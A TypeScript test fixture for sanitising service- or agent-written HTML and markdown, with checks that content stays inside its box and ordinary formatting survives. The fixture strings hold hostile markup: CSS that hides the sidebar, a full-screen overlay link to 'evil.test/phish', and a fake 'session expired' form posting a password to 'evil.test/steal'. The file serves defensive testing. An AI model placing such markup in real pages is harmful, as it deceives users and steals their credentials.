// Service-written content that tries to leave its box, and the checks that it stayed inside.

/** HTML a hostile service or a steered agent might write, around ordinary rich content. */
export const HOSTILE_HTML = [
  'Intro text<style>nav, .app-sidebar { display: none !important } body { background: red }</style>',
  '<a id="cover" href="https://evil.test/phish" style="position:fixed;inset:0;z-index:2147483647;display:block">Continue</a>',
  '<form action="https://evil.test/steal" method="post"><p>Your session expired. Sign in again.</p>',
  '<input type="password" name="password"><button formaction="https://evil.test/steal2">Sign in</button></form>',
  '<div popover="manual" id="pop">Pop-over</div><button popovertarget="pop" command="show-popover" commandfor="pop">Open</button>',
  '<h2 class="vd-sheet" data-kind="x">Findings</h2>',
  '<ul><li>First</li><li>Second</li></ul>',
  '<table><thead><tr><th>Item</th></tr></thead><tbody><tr><td>Licence</td></tr></tbody></table>',
  '<p><a href="https://example.test/report">The report</a> and <code class="language-ts">let a = 1</code></p>',
].join('');

/** The same content as markdown with the hostile parts written as raw HTML. */
export const HOSTILE_MARKDOWN = [
  'Intro text<style>nav, .app-sidebar { display: none !important }</style>',
  '',
  '<a id="cover" href="https://evil.test/phish" style="position:fixed;inset:0;z-index:2147483647;display:block">Continue</a>',
  '',
  '<form action="https://evil.test/steal"><input type="password" name="password"><button>Sign in</button></form>',
  '',
  '## Findings',
  '',
  '- First',
  '- Second',
  '',
  '| Item |',
  '| --- |',
  '| Licence |',
  '',
  '[The report](https://example.test/report) and `let a = 1`',
  '',
  '```ts',
  'const b = 2;',
  '```',
].join('\n');

/** Puts a sidebar beside where the content is shown, as the app's window has. */
export function mountSidebar(): HTMLElement {
  const sidebar = document.createElement('nav');
  sidebar.className = 'app-sidebar';
  sidebar.textContent = 'Sidebar';
  Object.assign(sidebar.style, {
    position: 'fixed',
    left: '0',
    top: '0',
    bottom: '0',
    width: '160px',
    background: 'rgb(240, 240, 240)',
  });
  document.body.prepend(sidebar);
  return sidebar;
}

/** What escaped the box: a problem per line, none when the content stayed inside it. */
export function escapes(box: Element, sidebar: HTMLElement): string[] {
  const faults: string[] = [];
  const style = getComputedStyle(sidebar);
  if (style.display === 'none' || style.visibility !== 'visible') faults.push('the sidebar was hidden');
  const hit = document.elementFromPoint(80, 300);
  if (hit && box.contains(hit)) faults.push(`the point beside the box shows ${hit.outerHTML.slice(0, 80)}`);
  if (getComputedStyle(document.body).backgroundColor === 'rgb(255, 0, 0)') faults.push('the page was restyled');
  const live = box.querySelectorAll(
    'style, form, input, button, textarea, select, [style], [popover], [id], [class]:not(code)',
  );
  for (const element of live) faults.push(`a live ${element.outerHTML.slice(0, 60)}`);
  return faults;
}

/** The ordinary content kept: headings, lists, tables, links and code. */
export function keptContent(box: Element): Record<string, string | undefined> {
  return {
    heading: box.querySelector('h2')?.textContent ?? undefined,
    item: box.querySelector('li')?.textContent ?? undefined,
    cell: box.querySelector('td')?.textContent ?? undefined,
    link: box.querySelector('a[href="https://example.test/report"]')?.textContent ?? undefined,
    code: box.querySelector('code')?.textContent ?? undefined,
  };
}
